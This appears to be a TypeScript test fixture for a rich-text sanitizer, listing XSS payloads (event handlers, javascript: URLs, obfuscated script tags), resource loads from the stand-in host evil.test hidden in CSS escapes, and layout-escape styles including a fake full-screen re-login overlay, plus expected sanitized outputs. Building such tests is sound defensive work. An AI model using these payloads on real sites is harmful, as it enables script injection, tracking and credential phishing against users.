/**
 * Hostile work texts for the rich-text path. Every script in them calls `__pwn()`, every address
 * they load lies on the host `evil.test` or under `/probe/` of the app's own origin, so a run can
 * tell whether anything ran, loaded or got out of the text's box.
 */
const E = 'http://evil.test/'

/**
 * Markup meant to call `__pwn()` if any of it survived: handlers that fire by themselves on load,
 * error or focus, script tags nested, split or in mixed case, `javascript:` addresses, and broken
 * tags that a parser may repair into live ones. Framed scripts call `parent.__pwn()`, because the
 * count is read in the top page's window. The test presses nothing, so a link such as 点我 is caught
 * in another way: any element other than p or br counts as a problem by itself.
 */
const scripts = [
  '<script>__pwn()</script>',
  '<p>a<script src="' + E + 'x.js"></script>b</p>',
  '<img src=x onerror=__pwn()>',
  '<img src="' + E + 'i.png" onload="__pwn()">',
  '<svg onload=__pwn()>',
  '<svg><script>__pwn()</script></svg>',
  '<body onload=__pwn()>',
  '<details open ontoggle=__pwn()>x</details>',
  '<input autofocus onfocus=__pwn()>',
  '<video><source onerror=__pwn()></video>',
  '<audio src=x onerror=__pwn()></audio>',
  '<marquee onstart=__pwn()>m</marquee>',
  '<iframe src="javascript:__pwn()"></iframe>',
  '<iframe srcdoc="<script>parent.__pwn()</script>"></iframe>',
  '<a href="javascript:__pwn()">点我</a>',
  '<p><a href="jav&#x09;ascript:__pwn()">x</a></p>',
  '<form action="javascript:__pwn()"><button>go</button></form>',
  '<object data="javascript:__pwn()"></object>',
  '<embed src="data:text/html,<script>parent.__pwn()</script>">',
  '<math><mtext><table><mglyph><style><img src=x onerror=__pwn()>',
  '<noscript><p title="</noscript><img src=x onerror=__pwn()>">',
  '<p<img src=x onerror=__pwn()>>t',
  '<p/onmouseover=__pwn() style="display:block;width:100%;height:100px">hover</p>',
  '<p onclick="__pwn()" style="color:red">tap</p>',
  '<br onload=__pwn()><br/onerror=__pwn()>',
  '<template><img src=x onerror=__pwn()></template>',
  '<svg><animate onbegin=__pwn() attributeName=x dur=1s>',
  '<p>x</p><scr<script>ipt>__pwn()</scr</script>ipt>',
  '<sCrIpT>__pwn()</ScRiPt>',
  '<p style="x:expression(__pwn())">ie</p>',
  '<isindex type=image src=1 onerror=__pwn()>',
  '<p><textarea><img src=x onerror=__pwn()></textarea></p>',
  '<plaintext><img src=x onerror=__pwn()>',
  '<pre><img src=x onerror=__pwn()></pre>',
  '<picture><source srcset="' + E + 'p.png"><img src=x onerror=__pwn()></picture>',
  '<progress onfocus=__pwn() autofocus tabindex=1></progress>',
  '<p>"><img src=x onerror=__pwn()></p>',
  '<p title="&quot;&gt;&lt;img src=x onerror=__pwn()&gt;">q</p>',
  '<!--<img src="--><img src=x onerror=__pwn()//">',
  '<![CDATA[><img src=x onerror=__pwn()>]]>',
]

/**
 * These need no script; a request is what gives them away. Two of them spell `url(` so that a
 * plain text search misses it: `u\\72l` is `u\72l` in the style, where hexadecimal 72 is the
 * letter r, and `&#117;` is the letter u once the HTML is decoded. The `/probe/` address is on the
 * app's own origin, where requests are normally allowed, so it is recognised by its path. The
 * first entry is also used by index in RICH_TEXT_RESULTS, so it has to stay first.
 */
const loads = [
  '<p style="background-image:url(' + E + 'bg.png)">背景</p>',
  '<p style="background:url(\'' + E + 'bg2.png\') no-repeat">bg</p>',
  '<p style="list-style-image:url(' + E + 'l.png);display:list-item">li</p>',
  '<p style="cursor:url(' + E + 'c.cur),auto">cursor</p>',
  '<p style="border-image:url(' + E + 'b.png) 30 round;border:10px solid">border</p>',
  '<p style="background:u\\72l(' + E + 'esc.png)">escaped</p>',
  '<p style="background:&#117;rl(' + E + 'ent.png)">entity</p>',
  '<p style="background:url(/probe/same-origin.png)">own origin</p>',
  '<p style="-webkit-mask-image:url(' + E + 'm.png)">mask</p>',
  '<style>@import url(' + E + 's.css); p{background:url(' + E + 's.png)}</style><p>s</p>',
  '<link rel=stylesheet href="' + E + 'l.css"><link rel=prefetch href="' + E + 'pre">',
  '<img src="' + E + 'img.png"><img srcset="' + E + 'set.png 2x">',
  '<meta http-equiv="refresh" content="0;url=' + E + 'go">',
  '<base href="' + E + '"><p>base</p>',
  '<video poster="' + E + 'poster.png"></video>',
  '<p style="font-family:x;src:url(' + E + 'f.woff)">font</p>',
]

/**
 * Texts that try to leave their box or cover the screen by position, transform, margin or sheer
 * size. Here too a name can be disguised: `posit&#105;on` becomes `position` after decoding, and
 * capitals or spaces around the colon change nothing for a browser. The row of 3000 letters has no
 * style at all and no place to wrap, so the box itself must break it. The first entry has its
 * exact result listed in RICH_TEXT_RESULTS and must keep its place.
 */
const escapes = [
  '<p style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:#fff;z-index:2147483647">请重新登录</p>',
  '<p style="position:absolute;top:-200px;left:-200px;width:2000px;height:2000px">abs</p>',
  '<p style="position : FIXED ; inset:0">caps</p>',
  '<p style="posi/**/tion:fixed;top:0">comment</p>',
  '<p style="posit&#105;on:fixed;top:0;left:0">entity name</p>',
  '<p style="position:sticky;top:0">sticky</p>',
  '<p style="transform:translate(-500px,-500px) scale(20)">moved</p>',
  '<p style="margin-top:-9999px">up</p>',
  '<p style="margin:0 0 0 -500px">left</p>',
  '<p style="margin-left:5000px">far right</p>',
  '<p style="font-size:9999px">巨</p>',
  '<p style="width:5000px">wide</p>',
  '<p style="white-space:nowrap">' + '长'.repeat(400) + '</p>',
  '<p>' + 'a'.repeat(3000) + '</p>',
  '<p style="letter-spacing:300px">spaced</p>',
  '<p style="text-indent:-9999px">indent</p>',
  '<p style="float:left;width:300%">float</p>',
  '<p style="line-height:-5;height:1px;overflow:visible">' + '行<br>'.repeat(5) + '</p>',
  '<p style="font-size:calc(100vw * 10)">calc</p>',
  '<p style="color:var(--x,red);font-size:var(--y)">var</p>',
  '<p style="display:block;position:fixed!important;bottom:0">important</p>',
  '<div style="position:fixed;inset:0"><p>div</p></div>',
  '<p style="clip-path:none;outline:9999px solid red">outline</p>',
  '<p style="box-shadow:0 0 0 9999px red">shadow</p>',
  '<p style="text-shadow:0 -400px 0 red">text shadow</p>',
  '<p dir="rtl" style="direction:rtl;unicode-bidi:bidi-override">\u202Eabc</p>',
]

/**
 * The order here sets the numbers in the test titles, which count from 1: 40 scripts are 1 to 40,
 * 16 loads are 41 to 56 and 26 escapes are 57 to 82. A text added to an earlier list moves all
 * later numbers.
 */
export const RICH_TEXT_PAYLOADS: string[] = [...scripts, ...loads, ...escapes]

/** Markup as the page holds it after the rich-text path, for a few inputs. */
export const RICH_TEXT_RESULTS: [string, string][] = [
  ['<p style="color:red;font-size:18px;">一<br/>二</p>', '<p style="color:red;font-size:18px">一<br>二</p>'],
  [escapes[0], '<p>请重新登录</p>'],
  ['<p style="position:fixed;color:#c00;margin:0 0 6px">x</p>', '<p style="color:#c00;margin:0 0 6px">x</p>'],
  ['<p onclick="__pwn()" class="x" id="y" title="z">t</p><br onload=__pwn()>', '<p>t</p><br>'],
  [loads[0], '<p>背景</p>'],
  ['<pre>p</pre><progress>q</progress>', 'pq'],
]
